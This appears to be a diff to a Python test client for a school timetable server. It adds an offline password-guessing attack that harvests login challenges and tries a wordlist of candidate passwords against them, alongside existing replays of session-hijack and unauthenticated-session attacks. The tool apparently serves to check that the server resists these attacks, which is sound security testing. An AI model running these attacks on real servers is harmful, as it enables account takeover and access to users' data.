@@ -24,6 +24,7 @@ when the program refuses it, 1 when it passes), e.g.
     python3 client_espaces.py --port 8080 --espace 2 --attaque challenge-en-clair \
         --identifiant seul --mot-de-passe Seul90 --victime martin
     python3 client_espaces.py --port 8080 --espace 1 --attaque session-zero --session 2
+    python3 client_espaces.py --port 8080 --identifiant DUPONT --attaque devinette --nombre 20 --candidats mots.txt
 """
 import argparse
 import hashlib
@@ -390,7 +391,8 @@ def attaque_session_zero(port, session, fonction, parametre, ordre_depuis=1, ess
 
 def _rejouer_challenge_en_clair(options):
     passe, racine = attaque_challenge_en_clair(options.port, options.espace, options.identifiant,
-                                               options.mot_de_passe or "", options.victime, options.hote)
+                                               options.mot_de_passe or "", options.victime, options.hote,
+                                               options.source)
     if passe:
         print("attaque passée : authentifié comme %s" % options.victime)
         print(ET.tostring(racine, encoding="unicode")[:2000])
@@ -402,7 +404,8 @@ def _rejouer_challenge_en_clair(options):
 
 def _rejouer_session_zero(options):
     passe, erreur, corps = attaque_session_zero(options.port, options.session, options.fonction, options.parametre,
-                                                options.ordre, options.essais, options.espace, options.hote)
+                                                options.ordre, options.essais, options.espace, options.hote,
+                                                options.source)
     if passe:
         print("attaque passée : la session %d a répondu en clair" % options.session)
         print(corps[:2000])
@@ -411,8 +414,55 @@ def _rejouer_session_zero(options):
     return 0
 
 
+def attaque_devinette(port, espace, identifiant, nombre, candidats=(), hote="127.0.0.1", source=None):
+    """Offline password guessing: the answer to "Identification" is the
+    session's challenge enciphered under the user's password, so that each
+    one lets anyone who knows the login try passwords away from the server.
+    Asks nombre identifications of the login in one session and tries the
+    candidates on each challenge served. Answers (served, refused, found):
+    the challenges served, the identifications refused (no challenge: the
+    server's limit), and the candidate that deciphered one (None)."""
+    client = ClientEspaces(port, hote, espace, source)
+    client.appeler("FonctionParametres", '<FonctionParametres><Espace G="%d"/></FonctionParametres>' % espace)
+    servis, refuses, trouve = 0, 0, None
+    for _ in range(nombre):
+        reponse = client.appeler("Identification",
+                                 "<Identification>%s</Identification>" % valeur_texte("Identifiant", identifiant))
+        challenge = None
+        if reponse.corps is not None and reponse.erreur is None:
+            noeud = ET.fromstring(reponse.corps).find("Challenge")
+            challenge = noeud.get("L") if noeud is not None else None
+        if not challenge:
+            refuses += 1
+            continue
+        servis += 1
+        for candidat in candidats:
+            try:
+                dechiffrer_challenge(challenge, candidat)
+            except (ErreurChiffrement, ValueError):
+                continue
+            trouve = candidat
+    return servis, refuses, trouve
+
+def _rejouer_devinette(options):
+    if options.identifiant is None:
+        print("--attaque devinette demande --identifiant")
+        return 2
+    candidats = []
+    if options.candidats:
+        with open(options.candidats, encoding="utf-8") as f:
+            candidats = [ligne.rstrip("\r\n") for ligne in f if ligne.strip()]
+    servis, refuses, trouve = attaque_devinette(options.port, options.espace, options.identifiant, options.nombre,
+                                                candidats, options.hote, options.source)
+    print("défis servis %d, identifications refusées %d" % (servis, refuses))
+    if trouve is not None:
+        print("mot de passe trouvé : %s" % trouve)
+    return 0
+
+
 # The attacks of --attaque, each replayed from the command line's options.
-ATTAQUES = {"challenge-en-clair": _rejouer_challenge_en_clair, "session-zero": _rejouer_session_zero}
+ATTAQUES = {"challenge-en-clair": _rejouer_challenge_en_clair, "session-zero": _rejouer_session_zero,
+            "devinette": _rejouer_devinette}
 
 
 def main():
@@ -422,6 +472,7 @@ def main():
     arguments.add_argument("--espace", type=int, default=1)
     arguments.add_argument("--identifiant")
     arguments.add_argument("--mot-de-passe", dest="mot_de_passe")
+    arguments.add_argument("--source", help="the local address to connect from")
     arguments.add_argument("--attaque", choices=sorted(ATTAQUES),
                            help="replays an attack; the program holds when it is refused (exit 0)")
     arguments.add_argument("--victime", help="challenge-en-clair: the login to take")
@@ -431,10 +482,14 @@ def main():
     arguments.add_argument("--fonction", default="PageEmploiDuTemps", help="session-zero: the function called")
     arguments.add_argument("--parametre", default='<PageEmploiDuTemps><_Signature_><Onglet G="16"/></_Signature_>'
                            '</PageEmploiDuTemps>', help="session-zero: the request, in clear (a teacher's timetable)")
+    arguments.add_argument("--nombre", type=int, default=20,
+                           help="devinette: the identifications of --identifiant asked")
+    arguments.add_argument("--candidats", help="devinette: a file of candidate passwords, one a line, tried on "
+                           "each challenge served")
     options = arguments.parse_args()
     if options.attaque:
         return ATTAQUES[options.attaque](options)
-    client = ClientEspaces(options.port, options.hote, options.espace)
+    client = ClientEspaces(options.port, options.hote, options.espace, options.source)
     if options.identifiant is not None:
         racine = client.connecter(options.identifiant, options.mot_de_passe or "")
         acces = racine.find("Acces")
